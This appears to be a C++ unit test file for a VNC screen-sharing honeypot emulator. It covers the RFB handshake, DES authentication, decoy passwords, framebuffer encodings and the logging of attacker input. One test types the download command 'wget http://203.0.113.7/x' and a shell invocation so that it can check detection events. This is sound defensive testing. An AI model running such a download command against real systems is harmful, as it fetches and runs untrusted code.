#include "vnc/server.h"

#include <openssl/des.h>

#include <cstring>

#include <gtest/gtest.h>

#include "testkit/call.h"
#include "sdk/encoding.h"
#include "vnc/state.h"

namespace vnc {
namespace {

std::string U16(uint32_t v) { return {static_cast<char>(v >> 8), static_cast<char>(v)}; }
std::string U32(uint32_t v) { return U16(v >> 16) + U16(v & 0xFFFF); }

std::string UpdateRequest(bool incremental, uint32_t x, uint32_t y, uint32_t w, uint32_t h) {
  return std::string{3, static_cast<char>(incremental)} + U16(x) + U16(y) + U16(w) + U16(h);
}
std::string KeyDown(uint32_t keysym) { return std::string{4, 1, 0, 0} + U32(keysym); }
std::string KeyUp(uint32_t keysym) { return std::string{4, 0, 0, 0} + U32(keysym); }
std::string Encodings(std::initializer_list<int32_t> list) {
  std::string out = {2, 0};
  out += U16(static_cast<uint32_t>(list.size()));
  for (int32_t e : list) out += U32(static_cast<uint32_t>(e));
  return out;
}

// A session taken through the 3.8 handshake with VNC authentication into the ready phase.
void SignIn(testkit::Session& s) {
  ASSERT_EQ(s.Connect().data, "RFB 003.008\n");
  ASSERT_EQ(s.Data("RFB 003.008\n").data, std::string("\x01\x02", 2));
  const sdk::Output challenge = s.Data("\x02");
  ASSERT_EQ(challenge.data.size(), 16u);
  ASSERT_EQ(s.Data(std::string(16, 'r')).data, U32(0));
  ASSERT_EQ(s.Data("\x01").events.size(), 1u);
}

#pragma GCC diagnostic ignored "-Wdeprecated-declarations"
TEST(VNCAuthentication, ResponseIsDESUnderTheBitReversedPassword) {
  const std::string challenge = "0123456789abcdef";
  // "secret" bit-reversed and zero-padded: s=0x73 -> 0xCE, e=0x65 -> 0xA6, c=0x63 -> 0xC6, r=0x72 -> 0x4E, t=0x74 -> 0x2E.
  DES_cblock key = {0xCE, 0xA6, 0xC6, 0x4E, 0xA6, 0x2E, 0, 0};
  DES_key_schedule ks;
  DES_set_key_unchecked(&key, &ks);
  DES_cblock in[2], want[2];
  std::memcpy(in, challenge.data(), 16);
  DES_ecb_encrypt(&in[0], &want[0], &ks, DES_ENCRYPT);
  DES_ecb_encrypt(&in[1], &want[1], &ks, DES_ENCRYPT);
  EXPECT_EQ(ExpectedResponse(challenge, "secret"), std::string(reinterpret_cast<char*>(want), 16));
  // Only the first eight bytes count.
  EXPECT_EQ(ExpectedResponse(challenge, "longpassword"), ExpectedResponse(challenge, "longpass"));
}

TEST(VNCHandshake, ObserveModeAcceptsAnyResponseAndShowsTheScreen) {
  testkit::Session s(Step, {{"desktopName", "Mac mini"}});
  EXPECT_EQ(s.Connect().data, "RFB 003.008\n");
  sdk::Output out = s.Data("RFB 003.008\n");
  EXPECT_EQ(out.data, std::string("\x01\x02", 2));
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0], sdk::NewEvent("service.probe", "probe", "Identified the screen-sharing service",
                                         "Requested RFB 003.008; negotiated 3.8"));
  const std::string challenge = s.Data("\x02").data;
  ASSERT_EQ(challenge.size(), 16u);
  out = s.Data(std::string(16, '\x11'));
  EXPECT_EQ(out.data, U32(0));
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0],
            sdk::NewEvent("access.authentication", "authentication", "Attempted to sign in to screen sharing",
                          "method=VNC mode=observe accepted=true configured_match=false challenge=" +
                              sdk::HexEncode(challenge) + " auth_response=\"" + std::string(32, '1') + "\""));

  out = s.Data("\x01");
  EXPECT_EQ(out.data, U16(160) + U16(96) + std::string("\x20\x18\x00\x01\x00\xff\x00\xff\x00\xff\x10\x08\x00\x00\x00\x00", 16) +
                          U32(8) + "Mac mini");
  EXPECT_EQ(out.events[0], sdk::NewEvent("access.interaction", "remote-control", "Opened the simulated screen-sharing session",
                                         "RFB 3.8; shared=true; synthetic framebuffer 160x96"));

  // A full raw frame: the header, then 160 x 96 little-endian pixels; (0, 0) is in the title
  // bar (34, 49, 66) and (0, 20) in the background (19, 29, 43).
  out = s.Data(Encodings({0}) + UpdateRequest(false, 0, 0, 160, 96));
  ASSERT_EQ(out.data.size(), 16u + 160 * 96 * 4);
  EXPECT_EQ(out.data.substr(0, 16), std::string("\x00\x00\x00\x01\x00\x00\x00\x00\x00\xa0\x00\x60\x00\x00\x00\x00", 16));
  EXPECT_EQ(out.data.substr(16, 4), std::string("\x42\x31\x22\x00", 4));
  EXPECT_EQ(out.data.substr(16 + 20 * 160 * 4, 4), std::string("\x2b\x1d\x13\x00", 4));
  // Nothing changed: an incremental request waits.
  EXPECT_TRUE(s.Data(UpdateRequest(true, 0, 0, 160, 96)).data.empty());
}

TEST(VNCHandshake, ConfiguredModeChecksThePassword) {
  testkit::Session wrong(Step, {{"authentication", "configured"}, {"password", "hunter2"}});
  wrong.Connect();
  wrong.Data("RFB 003.008\n");
  wrong.Data("\x02");
  sdk::Output out = wrong.Data(std::string(16, '\0'));
  EXPECT_EQ(out.data, U32(1) + U32(21) + "Authentication failed");
  EXPECT_TRUE(out.close);
  EXPECT_NE(out.events[0].evidence.find("mode=configured accepted=false configured_match=false"), std::string::npos);

  testkit::Session right(Step, {{"authentication", "configured"}, {"password", "hunter2"}});
  right.Connect();
  right.Data("RFB 003.007\n");
  const std::string challenge = right.Data("\x02").data;
  out = right.Data(ExpectedResponse(challenge, "hunter2"));
  EXPECT_EQ(out.data, U32(0));
  EXPECT_NE(out.events[0].evidence.find("accepted=true configured_match=true"), std::string::npos);

  // Without a persona password the default decoy password applies; in 3.7 a refusal has no reason.
  testkit::Session fallback(Step, {{"authentication", "configured"}});
  fallback.Connect();
  fallback.Data("RFB 003.007\n");
  const std::string c2 = fallback.Data("\x02").data;
  EXPECT_EQ(fallback.Data(ExpectedResponse(c2, kDefaultPassword)).data, U32(0));
  testkit::Session refused(Step, {{"authentication", "configured"}});
  refused.Connect();
  refused.Data("RFB 003.007\n");
  refused.Data("\x02");
  EXPECT_EQ(refused.Data(std::string(16, 'x')).data, U32(1));
}

TEST(VNCHandshake, OlderVersionsAndNoAuthentication) {
  // Any other minor version negotiates 3.3: the type as a 32-bit number, the challenge at once.
  testkit::Session v33(Step, {});
  v33.Connect();
  sdk::Output out = v33.Data("RFB 003.005\n");
  ASSERT_EQ(out.data.size(), 4u + 16u);
  EXPECT_EQ(out.data.substr(0, 4), U32(2));
  EXPECT_EQ(out.events[0].evidence, "Requested RFB 003.005; negotiated 3.3");

  testkit::Session none33(Step, {{"authentication", "none"}});
  none33.Connect();
  EXPECT_EQ(none33.Data("RFB 003.003\n").data, U32(1));
  EXPECT_EQ(none33.Data(std::string(1, '\0')).data.substr(0, 4), U16(160) + U16(96));

  testkit::Session none37(Step, {{"authentication", "none"}});
  none37.Connect();
  EXPECT_EQ(none37.Data("RFB 003.007\n").data, std::string("\x01\x01", 2));
  EXPECT_EQ(none37.Data("\x01").data, "");
  EXPECT_EQ(none37.Data("\x01").data.substr(0, 4), U16(160) + U16(96));

  testkit::Session none38(Step, {{"authentication", "none"}});
  none38.Connect();
  none38.Data("RFB 003.008\n");
  EXPECT_EQ(none38.Data("\x01").data, U32(0));
}

TEST(VNCSession, KeyboardPointerAndClipboardAreObserved) {
  testkit::Session s(Step, {});
  SignIn(s);
  std::string typing;
  for (char c : std::string("wget http://203.0.113.7/x")) typing += KeyDown(static_cast<uint8_t>(c)) + KeyUp(static_cast<uint8_t>(c));
  sdk::Output out = s.Data(typing);
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0], sdk::NewEvent("access.interaction", "keyboard", "Used the keyboard in the simulated screen-sharing session",
                                         "Remote keyboard input received"));
  out = s.Data(KeyDown(0xFF0D));
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0], sdk::NewEvent("risk.download", "keyboard", "Submitted a download command through screen sharing",
                                         "wget http://203.0.113.7/x"));

  out = s.Data(KeyDown('l') + KeyDown('x') + KeyDown(0xFF08) + KeyDown('s') + KeyDown(0xFF8D));
  EXPECT_EQ(out.events[0].evidence, "ls");
  EXPECT_EQ(out.events[0].detection, "access.interaction");
  out = s.Data(KeyDown('s') + KeyDown('h') + KeyDown(0xFF0D));
  EXPECT_EQ(out.events[0].detection, "risk.execution");
  EXPECT_TRUE(s.Data(KeyDown('q') + KeyDown(0xFF1B) + KeyDown(0xFF0D)).events.empty());

  out = s.Data(std::string{5, 1} + U16(40) + U16(50) + std::string{5, 1} + U16(41) + U16(50) + std::string{5, 0} + U16(41) + U16(50));
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0], sdk::NewEvent("access.interaction", "pointer", "Clicked in the simulated screen-sharing session",
                                         "buttons=0x01 x=40 y=50"));

  out = s.Data(std::string{6, 0, 0, 0} + U32(4) + "caf\xE9");
  EXPECT_EQ(out.events[0].evidence, "caf\xC3\xA9");
  EXPECT_EQ(out.events[0].kind, "clipboard");
}

TEST(VNCSession, EncodingsFormatsAndTheFrameBudget) {
  testkit::Session s(Step, {});
  SignIn(s);
  // RRE is chosen when smaller: the mostly flat desktop is.
  sdk::Output out = s.Data(Encodings({2, 0}) + UpdateRequest(false, 0, 0, 160, 96));
  ASSERT_GT(out.data.size(), 16u);
  EXPECT_EQ(out.data.substr(12, 4), U32(2));
  EXPECT_LT(out.data.size(), 160u * 96 * 4);

  // A colour-map format gets the palette once, then palette indices.
  const std::string bgr233 = std::string{0, 0, 0, 0, 8, 8, 0, 0} + std::string(12, '\0');
  out = s.Data(bgr233 + Encodings({0}) + UpdateRequest(false, 0, 0, 2, 1));
  EXPECT_EQ(out.data, std::string("\x01\x00\x00\x00\x00\x06", 6) + U16(19 * 257) + U16(29 * 257) + U16(43 * 257) +
                          U16(34 * 257) + U16(49 * 257) + U16(66 * 257) + U16(227 * 257) + U16(232 * 257) + U16(238 * 257) +
                          U16(97 * 257) + U16(189 * 257) + U16(151 * 257) + U16(73 * 257) + U16(113 * 257) + U16(164 * 257) +
                          U16(159 * 257) + U16(174 * 257) + U16(192 * 257) + std::string("\x00\x00\x00\x01", 4) + U16(0) +
                          U16(0) + U16(2) + U16(1) + U32(0) + std::string("\x01\x01", 2));
  // 16-bit big-endian true colour, 5-6-5.
  const std::string rgb565 = std::string{0, 0, 0, 0, 16, 16, 1, 1} + U16(31) + U16(63) + U16(31) + std::string{11, 5, 0} +
                             std::string(3, '\0');
  out = s.Data(rgb565 + UpdateRequest(false, 0, 20, 1, 1));
  // (19, 29, 43) -> 19*31/255=2, 29*63/255=7, 43*31/255=5.
  EXPECT_EQ(out.data.substr(16), U16(2 << 11 | 7 << 5 | 5));

  // Three frames so far; thirteen more are allowed, the seventeenth fails.
  for (int i = 0; i < 13; ++i) ASSERT_FALSE(s.Data(UpdateRequest(false, 0, 0, 1, 1)).close) << i;
  out = s.Data(UpdateRequest(false, 0, 0, 1, 1));
  EXPECT_TRUE(out.close);
  EXPECT_TRUE(out.data.empty());
  EXPECT_EQ(out.events.back().evidence, "Framebuffer update limit reached");
}

TEST(VNCSession, FailuresEndTheSessionWithOneEvent) {
  const struct {
    const char* name;
    std::string ready_input;
    const char* reason;
  } cases[] = {
      {"rectangle outside", UpdateRequest(false, 150, 90, 20, 20), "Requested rectangle is outside the synthetic screen"},
      {"empty rectangle", UpdateRequest(false, 0, 0, 0, 5), "Requested rectangle is outside the synthetic screen"},
      {"pointer outside", std::string{5, 1} + U16(160) + U16(0), "Pointer position is outside the synthetic screen"},
      {"message type", std::string{9}, "Unsupported RFB client message type 9"},
      {"encodings", std::string{2, 0} + U16(65), "At most 64 encodings are accepted"},
      {"clipboard", std::string{6, 0, 0, 0} + U32(0xFFFFFFF0), "Clipboard text exceeds 4096 bytes or uses an unsupported extension"},
      {"pixel format", std::string{0, 0, 0, 0, 24, 24, 0, 1} + std::string(12, '\0'), "Unsupported or invalid pixel format"},
      {"overlapping channels", std::string{0, 0, 0, 0, 32, 24, 0, 1} + U16(255) + U16(255) + U16(255) + std::string{8, 8, 0, 0, 0, 0},
       "Unsupported or invalid pixel format"},
      {"buffer", std::string(16385, '\x03'), "Receive buffer exceeds 16 KiB"},
  };
  for (const auto& c : cases) {
    testkit::Session s(Step, {});
    SignIn(s);
    const sdk::Output out = s.Data(c.ready_input);
    EXPECT_TRUE(out.close) << c.name;
    EXPECT_TRUE(out.data.empty()) << c.name;
    ASSERT_EQ(out.events.size(), 1u) << c.name;
    EXPECT_EQ(out.events[0], sdk::NewEvent("protocol.unsupported", "protocol-error",
                                           "Sent an unsupported or oversized screen-sharing request", c.reason))
        << c.name;
  }

  const auto fails = [](testkit::Session& s, std::string data, const char* reason) {
    const sdk::Output out = s.Data(std::move(data));
    EXPECT_TRUE(out.close) << reason;
    ASSERT_FALSE(out.events.empty()) << reason;
    EXPECT_EQ(out.events.back().evidence, reason);
  };
  testkit::Session version(Step, {});
  version.Connect();
  fails(version, "RFB 004.000\n", "Unsupported RFB version");
  testkit::Session security(Step, {});
  security.Connect();
  security.Data("RFB 003.008\n");
  fails(security, "\x01", "Client selected a security type that was not offered");
  testkit::Session stateless(Step, {});
  fails(stateless, "RFB 003.008\n", "Invalid session input");
  testkit::Session tampered(Step, {});
  tampered.Connect();
  tampered.SetState(sdk::RawJSON(std::string(tampered.State()).replace(tampered.State().find("\"frames\":0"), 10, "\"frames\":17")));
  fails(tampered, "RFB 003.008\n", "Invalid session state");
  testkit::Session name(Step, {{"desktopName", std::string(129, 'n')}});
  name.Connect();
  name.Data("RFB 003.008\n");
  name.Data("\x02");
  name.Data(std::string(16, 'x'));
  fails(name, "\x01", "Desktop name must be at most 128 UTF-8 bytes");
  testkit::Session mode(Step, {{"authentication", "open"}});
  mode.Connect();
  fails(mode, "RFB 003.008\n", "Unsupported authentication mode");
  testkit::Session password(Step, {{"password", std::string(1025, 'p')}});
  password.Connect();
  fails(password, "RFB 003.008\n", "Decoy password exceeds configuration limit");

  sdk::Input abi;
  abi.kind = sdk::kCallData;
  abi.abi = 2;
  EXPECT_EQ(testkit::Call(Step, abi).events.back().evidence, "Unsupported engine interface");
  sdk::Input test;
  test.kind = sdk::kCallTest;
  EXPECT_EQ(testkit::Call(Step, test), sdk::Output{});
}

TEST(VNCSession, MessagesWaitForTheirLastByte) {
  testkit::Session s(Step, {});
  s.Connect();
  EXPECT_TRUE(s.Data("RFB 003").data.empty());
  EXPECT_EQ(s.Data(".008\n").data, std::string("\x01\x02", 2));
  s.Data("\x02");
  s.Data(std::string(16, 'x'));
  s.Data("\x01");
  const std::string request = Encodings({0, 2}) + UpdateRequest(false, 0, 0, 160, 96);
  EXPECT_TRUE(s.Data(request.substr(0, 3)).data.empty());
  EXPECT_TRUE(s.Data(request.substr(3, 10)).data.empty());
  EXPECT_FALSE(s.Data(request.substr(13)).data.empty());
}

}  // namespace
}  // namespace vnc
